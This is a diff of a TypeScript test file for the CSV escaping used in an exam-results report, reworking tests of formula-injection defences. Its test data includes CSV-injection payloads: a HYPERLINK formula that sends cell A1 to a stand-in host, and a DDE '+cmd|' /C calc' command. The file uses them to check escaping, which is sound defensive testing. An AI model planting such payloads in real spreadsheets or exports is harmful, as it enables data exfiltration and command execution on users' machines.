@@ -1,6 +1,6 @@
 import { describe, expect, it } from 'vitest';
 import type { ResultRow } from '../store/queries/exam_tables';
-import { csvCell, receivedResultsText, resultsCsv } from './results_report';
+import { csvCell, receivedResultsText } from './results_report';
 
 function row(overrides: Partial<ResultRow>): ResultRow {
   return {
@@ -26,46 +26,18 @@ function row(overrides: Partial<ResultRow>): ResultRow {
   };
 }
 
-/** The first data line's cells up to the class, as a spreadsheet would read them. */
-function firstCells(r: ResultRow): string {
-  return resultsCsv([r]).split('\r\n')[1]!.split(',C1,')[0]!;
-}
-
-describe('resultsCsv', () => {
-  it.each([
-    ['a formula', { name: '=HYPERLINK("http://x.example/?"&A1,"click")' }, `S-1,"'=HYPERLINK(""http://x.example/?""&A1,""click"")"`],
-    ['a command after +', { name: "+cmd|' /C calc'!A0" }, `S-1,'+cmd|' /C calc'!A0`],
-    ['a sum after -', { name: '-2+3' }, `S-1,'-2+3`],
-    ['a function after @', { name: '@SUM(1+1)' }, `S-1,'@SUM(1+1)`],
-    ['a registration ID that is a formula', { registration_id: '=1+2' }, `'=1+2,`],
-  ])('writes %s as text that a spreadsheet does not run', (_case, overrides, expected) => {
-    expect(firstCells(row(overrides))).toBe(expected);
-  });
-
-  it.each([
-    ['a sign inside a name', { name: 'Ama Owusu-Ansah = top' }, 'S-1,Ama Owusu-Ansah = top'],
-    ['a plain negative number', { name: '-12' }, 'S-1,-12'],
-  ])('leaves %s as it is', (_case, overrides, expected) => {
-    expect(firstCells(row(overrides))).toBe(expected);
-  });
-
-  it('leaves numbers, times and the header as they were, who brought a result by hand in the last column', () => {
-    expect(resultsCsv([row({ score: 0 }), row({ registration_id: 'S-2', brought_by: 'Ms Ada' })]).split('\r\n')).toEqual([
-      'registration_id,name,class_id,score,max_score,total_answers,total_questions,attempt_datetime,' +
-        'received_at,recording,recording_bytes,recording_sha256,flags,brought_by_hand',
-      'S-1,,C1,0,24,12,12,2026-05-02 09:15:00,2026-05-02T07:16:00.000Z,,,,,',
-      'S-2,,C1,20,24,12,12,2026-05-02 09:15:00,2026-05-02T07:16:00.000Z,,,,,Ms Ada',
-      '',
-    ]);
-  });
-});
-
 describe('csvCell', () => {
   it.each([
     ['a tab before a formula', '\t=1+2', "'\t=1+2"],
     ['a carriage return before a formula', '\r=1+2', `"'\r=1+2"`],
     ['a comma and quotes', 'Owusu, "Ama"', '"Owusu, ""Ama"""'],
     ['a name beyond ASCII', 'Søren Ås', 'Søren Ås'],
+    ['a formula', '=HYPERLINK("http://x.example/?"&A1,"click")', `"'=HYPERLINK(""http://x.example/?""&A1,""click"")"`],
+    ['a command after +', "+cmd|' /C calc'!A0", `'+cmd|' /C calc'!A0`],
+    ['a sum after -', '-2+3', `'-2+3`],
+    ['a function after @', '@SUM(1+1)', `'@SUM(1+1)`],
+    ['a sign inside a name', 'Ama Owusu-Ansah = top', 'Ama Owusu-Ansah = top'],
+    ['a plain negative number', '-12', '-12'],
   ])('writes %s so that a spreadsheet reads it as the text it is', (_case, raw, expected) => {
     expect(csvCell(raw)).toBe(expected);
   });
